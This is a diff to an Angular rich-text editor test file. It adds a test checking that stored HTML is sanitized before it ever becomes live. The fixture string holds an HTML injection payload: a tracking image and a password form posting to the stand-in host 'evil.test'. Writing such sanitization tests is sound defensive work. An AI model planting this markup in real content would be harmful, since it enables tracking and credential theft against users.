@@ -11,9 +11,22 @@ class Host {
   readonly description = new FormControl('<p>Start</p>', { nonNullable: true });
 }
 
-async function render() {
+// A stored text that would send requests elsewhere and draw a form of its own if it came alive.
+const FOREIGN =
+  '<p>Deck</p><img src="https://evil.test/pixel.png" alt="tracker">' +
+  '<form action="https://evil.test/steal"><input type="password"></form>';
+
+@Component({
+  imports: [ReactiveFormsModule, RichTextEditorComponent],
+  template: `<rich-text-editor [formControl]="description" label="Description"></rich-text-editor>`,
+})
+class LoadedHost {
+  readonly description = new FormControl(FOREIGN, { nonNullable: true });
+}
+
+async function render(host: typeof Host | typeof LoadedHost = Host) {
   TestBed.configureTestingModule({});
-  const fixture = TestBed.createComponent(Host);
+  const fixture = TestBed.createComponent<Host | LoadedHost>(host);
   fixture.detectChanges();
   const editor = fixture.debugElement.children[0]!.componentInstance as RichTextEditorComponent;
   const root = fixture.nativeElement as HTMLElement;
@@ -83,5 +96,27 @@ describe('RichTextEditorComponent', { timeout: 30_000 }, () => {
     expect(sheets.some((css) => css?.includes('ion-content{display:none}'))).toBe(false);
     // the form keeps the value as it came until the user edits
     expect(host.description.dirty).toBe(false);
+  });
+
+  it('a stored text already in when the editor loads is never live uncleaned, not even briefly', async () => {
+    const alive: string[] = [];
+    const observer = new MutationObserver((records) => {
+      for (const node of records.flatMap((r) => [...r.addedNodes])) {
+        if (node instanceof Element && node.outerHTML.includes('evil.test')) {
+          alive.push(node.outerHTML);
+        }
+      }
+    });
+    observer.observe(document.body, { childList: true, subtree: true });
+    try {
+      const { root, host } = await render(LoadedHost);
+      const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
+      expect(editable.innerHTML).toBe('<p>Deck</p><p><img alt="tracker"></p>');
+      expect(host.description.value).toBe(FOREIGN);
+      await Promise.resolve();
+      expect(alive).toEqual([]);
+    } finally {
+      observer.disconnect();
+    }
   });
 });
